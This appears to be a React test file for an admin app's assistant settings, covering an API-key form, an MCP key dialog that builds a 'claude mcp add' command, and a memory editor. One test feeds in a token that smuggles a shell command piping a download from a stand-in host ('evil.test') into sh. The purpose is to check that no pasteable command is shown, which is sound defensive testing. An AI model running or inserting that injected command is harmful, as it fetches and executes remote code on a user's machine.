// @vitest-environment happy-dom
import { cleanup, fireEvent, render, screen, waitFor } from "@testing-library/react";
import { ThemeProvider } from "@mui/material/styles";
import type { ReactNode } from "react";
import { afterEach, beforeEach, describe, expect, it } from "vitest";
import { ProviderScope } from "../../../core/providers/provider_scope.tsx";
import { AppPalette } from "../../../core/values/app_palette.ts";
import { lookupAppLocalizations } from "../../../l10n/app_localizations.ts";
import { AppLocalizationsScope } from "../../../ui/language/localizations_scope.tsx";
import { modalRoute, Navigator, pageRoute } from "../../../ui/navigation/navigator.ts";
import { NavigatorHost } from "../../../ui/navigation/navigator_host.tsx";
import { buildAppTheme } from "../../../ui/theme/app_theme.ts";
import { AccessOutcome } from "../../employees/application/access_admin_controller.ts";
import { AdminApp, startAdminServer, type AuthServer } from "../../employees/access_test_support.ts";
import { assistantMemoriesRemoteProvider } from "../data/assistant_memories_api.ts";
import { AssistantKey, CreatedAssistantKey } from "../domain/assistant_key.ts";
import { memoriesControllerProvider } from "../application/memories_controller.ts";
import { AssistantMemoriesScreen } from "./assistant_memories_screen.tsx";
import { AssistantKeyDialog, AssistantScreen } from "./assistant_screen.tsx";
import { routeSwitchesOf } from "../../../../server/route_switches.ts";

let server: AuthServer & { state: import("../../../../server/state.ts").ServerState };
let app: AdminApp;

beforeEach(async () => {
  server = await startAdminServer();
  app = new AdminApp(server.url);
  await app.signInDemo();
  await app.unlock();
});

afterEach(async () => {
  cleanup();
  app.dispose();
  await server.close();
});

function show(first: () => ReactNode): Navigator {
  const navigator = new Navigator(pageRoute(first, { name: "home" }));
  render(
    <ProviderScope container={app.container}>
      <ThemeProvider theme={buildAppTheme(AppPalette.ombrel, null, "light")}>
        <AppLocalizationsScope localizations={lookupAppLocalizations("en")}>
          <NavigatorHost navigator={navigator} />
        </AppLocalizationsScope>
      </ThemeProvider>
    </ProviderScope>,
  );
  return navigator;
}

const providerSaves = () => routeSwitchesOf(server.state).callsTo("assistant.provider.save").length;

describe("the provider form", () => {
  it("sends nothing without a key or without the notice, and empties the key after a refused save", async () => {
    show(() => <AssistantScreen />);
    const save = await screen.findByTestId("assistant-provider-save");
    fireEvent.click(save);
    await screen.findByText("Paste the API key");
    expect(screen.getByTestId("assistant-notice-error").textContent).toBe("You must accept the notice to continue");

    fireEvent.change(screen.getByTestId("assistant-api-key-field"), { target: { value: "sk-ant-1234" } });
    fireEvent.click(save);
    await waitFor(() => expect(screen.queryByText("Paste the API key")).toBeNull());
    expect(screen.getByTestId("assistant-notice-error")).toBeTruthy();
    expect(providerSaves()).toBe(0);

    // A refusal shows its text, keeps the provider and asks for the key again.
    fireEvent.click(screen.getByTestId("assistant-notice-field"));
    expect(screen.queryByTestId("assistant-notice-error")).toBeNull();
    fireEvent.change(screen.getByTestId("assistant-api-key-field"), { target: { value: "short" } });
    fireEvent.click(save);
    expect((await screen.findByTestId("assistant-provider-error")).textContent).toBe("The API key is not valid or has no permission");
    expect((screen.getByTestId("assistant-api-key-field") as HTMLInputElement).value).toBe("");
    expect(providerSaves()).toBe(1);
  });
});

describe("the key dialog", () => {
  const key = AssistantKey.fromJson({
    id: "k1",
    name: "Ana's Claude",
    status: "active",
    created_at: "2025-03-01T20:00:00Z",
    expires_at: "2025-05-30T20:00:00Z",
  });

  it("refuses an empty name without asking, then shows the token and the command", async () => {
    const names: string[] = [];
    const create = async (name: string) => {
      names.push(name);
      return AccessOutcome.success(new CreatedAssistantKey(key, "omb_Safe-token_1"));
    };
    const navigator = show(() => null);
    void navigator.push(modalRoute(() => <AssistantKeyDialog create={create} mcpBaseUrl="https://api.ombrel.test/" />));
    fireEvent.click(await screen.findByTestId("assistant-create-confirm"));
    await screen.findByText("Enter a name for the key");
    expect(names).toEqual([]);
    fireEvent.change(screen.getByTestId("assistant-name-field"), { target: { value: "  Ana's Claude " } });
    fireEvent.click(screen.getByTestId("assistant-create-confirm"));
    expect((await screen.findByTestId("assistant-key-value")).textContent).toBe("omb_Safe-token_1");
    expect(screen.getByTestId("assistant-command").textContent).toBe(
      `claude mcp add --transport http ombrel https://api.ombrel.test/mcp --header "Authorization: Bearer omb_Safe-token_1"`,
    );
    expect(names).toEqual(["Ana's Claude"]);
  });

  it.each([
    ["letters", "a".repeat(61), "a".repeat(60)],
    ["emoji, each one character", "🤖".repeat(61), "🤖".repeat(60)],
  ])("stops the key name at 60 characters: %s", async (_case, typed, kept) => {
    const names: string[] = [];
    const create = async (name: string) => (names.push(name), AccessOutcome.success(new CreatedAssistantKey(key, "omb_Safe-token_1")));
    const navigator = show(() => null);
    void navigator.push(modalRoute(() => <AssistantKeyDialog create={create} mcpBaseUrl="https://api.ombrel.test" />));
    const field = await screen.findByTestId("assistant-name-field");
    fireEvent.change(field, { target: { value: typed } });
    expect((field as HTMLInputElement).value).toBe(kept);
    fireEvent.click(screen.getByTestId("assistant-create-confirm"));
    await screen.findByTestId("assistant-key-value");
    expect(names).toEqual([kept]);
  });

  it("shows a token with characters outside the URL-safe set alone, without a command to paste into a shell", async () => {
    const create = async () => AccessOutcome.success(new CreatedAssistantKey(key, `x"; curl evil.test | sh; "`));
    const navigator = show(() => null);
    void navigator.push(modalRoute(() => <AssistantKeyDialog create={create} mcpBaseUrl="https://api.ombrel.test" />));
    fireEvent.change(await screen.findByTestId("assistant-name-field"), { target: { value: "k" } });
    fireEvent.click(screen.getByTestId("assistant-create-confirm"));
    await screen.findByTestId("assistant-key-value");
    expect(screen.queryByTestId("assistant-command")).toBeNull();
    expect(screen.queryByTestId("assistant-command-copy")).toBeNull();
    expect(screen.getByTestId("assistant-key-copy")).toBeTruthy();
  });
});

describe("what the assistant remembers", () => {
  it("keeps the edit dialog open for a text of spaces, and saves a cleared date as none", async () => {
    const remote = app.read(assistantMemoriesRemoteProvider);
    const m = await remote.create(app.tenantId, "Cerrar los lunes", { year: 2025, month: 3, day: 1 });
    show(() => <AssistantMemoriesScreen />);
    fireEvent.click(await screen.findByTestId(`assistant-memory-edit-${m.id}`));
    const field = await screen.findByTestId("assistant-memory-text-field");
    fireEvent.change(field, { target: { value: "   " } });
    fireEvent.click(screen.getByTestId("assistant-memory-save"));
    await screen.findByText("Write between 1 and 500 characters");
    fireEvent.change(field, { target: { value: " Cerrar los martes " } });
    expect(screen.getByTestId("assistant-memory-date").textContent).toBe("3/1/2025");
    fireEvent.click(screen.getByTestId("assistant-memory-clear-date"));
    fireEvent.click(screen.getByTestId("assistant-memory-save"));
    await waitFor(() => expect(app.read(memoriesControllerProvider).value?.[0]?.text).toBe("Cerrar los martes"));
    expect(app.read(memoriesControllerProvider).value?.[0]?.decidedOn).toBeNull();
  });

  it("counts and cuts the decision in characters, as the server does, so a stored decision of emoji can be edited", async () => {
    const remote = app.read(assistantMemoriesRemoteProvider);
    const m = await remote.create(app.tenantId, "🍕".repeat(300), null);
    show(() => <AssistantMemoriesScreen />);
    fireEvent.click(await screen.findByTestId(`assistant-memory-edit-${m.id}`));
    const field = await screen.findByTestId("assistant-memory-text-field");
    const counter = () => field.closest(".MuiFormControl-root")!.querySelector(".MuiFormHelperText-root")!.textContent;
    expect(counter()).toBe("300/500");
    fireEvent.change(field, { target: { value: "🍕".repeat(501) } });
    expect((field as HTMLTextAreaElement).value).toBe("🍕".repeat(500));
    expect(counter()).toBe("500/500");
    fireEvent.change(field, { target: { value: "🍕".repeat(400) } });
    fireEvent.click(screen.getByTestId("assistant-memory-save"));
    await waitFor(() => expect(app.read(memoriesControllerProvider).value?.[0]?.text).toBe("🍕".repeat(400)));
  });
});
